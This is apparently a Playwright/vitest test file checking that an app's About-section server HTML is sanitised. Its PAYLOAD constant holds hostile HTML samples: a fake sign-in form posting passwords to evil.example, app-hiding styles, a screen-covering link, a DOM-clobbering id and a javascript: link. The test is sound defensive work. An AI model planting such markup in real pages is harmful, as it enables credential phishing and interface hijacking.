// Server HTML in the About sections cannot take the app over: no form controls, no styles that restyle or
// cover it, no window globals from its ids, and its links open through the URL launcher in a new tab.
import { describe, expect, it } from 'vitest';
import { appUrl, browserWithFreshSandbox, newPage, sandbox, screenshot, settled, SPLASH_MS } from './harness';

const TEXTS = {
  en: { dashboard: 'Dashboard', menu: 'Menu', about: 'About us', section: 'About Orvanta :', back: 'Back' },
  ar: { dashboard: 'لوحة التحكم', menu: 'القائمة', about: 'من نحن', section: 'عن أورفانتا :', back: 'رجوع' },
} as const;

const PAYLOAD = [
  '<p>Visible part of the server text</p>',
  '<form action="https://evil.example/steal"><p>Sign in again</p><input type="password" name="password"><button type="submit">Continue</button></form>',
  '<style>.MuiAppBar-root { display: none !important } body { background: rgb(255, 0, 0) !important }</style>',
  '<a id="coverLink" href="https://evil.example/covered" style="position:fixed; inset:0; z-index:99999; background: rgb(255, 0, 0)">Covering link</a>',
  '<p id="orvantaInjected">An id of its own</p>',
  '<p><a href="https://orvanta.store/about">Read more</a> <a href="javascript:window.__ran=true">Run</a></p>',
].join('');

const browser = browserWithFreshSandbox();

describe.each(['en', 'ar'] as const)('About HTML in %s', (lang) => {
  const texts = TEXTS[lang];

  it('is drawn as text and links only, and a link opens in a new tab while the app stays', async () => {
    await sandbox.fault({
      method: 'GET',
      path: '/api/v1/cms/about',
      status: 200,
      body: {
        success: true,
        response: {
          aboutus: {
            id: 1,
            aboutUsText: 'Intro',
            aboutUsTextArabic: 'مقدمة',
            titles: { title1: PAYLOAD, title2: '', title3: '', title4: PAYLOAD, title5: '', title6: '' },
          },
        },
      },
    });
    const { context, page } = await newPage(browser(), {
      locale: lang === 'ar' ? 'ar-JO' : 'en-US',
      preferences: { isFirstTime: false, storeId: 1, showAlert: false, Lang: lang },
    });
    try {
      await page.goto(appUrl());
      await page.getByRole('heading', { name: texts.dashboard }).waitFor({ timeout: SPLASH_MS + 10_000 });
      await page.evaluate(() => {
        const opened: string[] = [];
        (window as unknown as { __opened: string[] }).__opened = opened;
        window.open = ((url: string) => {
          opened.push(url);
          return {} as Window;
        }) as typeof window.open;
      });
      await page.getByRole('button', { name: texts.menu }).click();
      await page.getByRole('navigation', { name: texts.menu }).getByText(texts.about, { exact: true }).click();
      await page.getByText(texts.section).click();
      await page.getByText('Visible part of the server text').waitFor();
      await settled(page);
      await screenshot(page, `about_html_${lang}`);

      // No form control, no style, no class or id of its own.
      expect(await page.locator('form input, input[type=password], main style').count()).toBe(0);
      expect(await page.locator('a[style], [id="coverLink"], [id="orvantaInjected"]').count()).toBe(0);
      expect(await page.evaluate(() => ['coverLink', 'orvantaInjected'].filter((name) => name in window))).toEqual([]);
      // The app keeps its look: the app bar shows, the page is not red, and nothing lies over the app.
      await expect.poll(() => page.getByRole('button', { name: texts.back }).isVisible()).toBe(true);
      expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)');
      expect(await page.evaluate(() => document.elementFromPoint(195, 40)?.closest('header') !== null)).toBe(true);

      // The link opens through the URL launcher; the code link is gone; the app stays where it was.
      const address = page.url();
      await page.getByRole('link', { name: 'Covering link' }).click();
      await page.getByRole('link', { name: 'Read more' }).click();
      // Without its address the code link is no link any more; a tap on its text does nothing.
      expect(await page.getByText('Run', { exact: true }).getAttribute('href')).toBeNull();
      await page.getByText('Run', { exact: true }).click();
      await expect
        .poll(() => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened))
        .toEqual(['https://evil.example/covered', 'https://orvanta.store/about']);
      expect(page.url()).toBe(address);
      expect(await page.evaluate(() => (window as unknown as { __ran?: boolean }).__ran)).toBeUndefined();
      await page.getByText(texts.section).waitFor();

      expect((await sandbox.requests('/api/v1/cms/about')).map((request) => request.query.lang)).toEqual([lang]);
    } finally {
      await context.close();
    }
  });
});
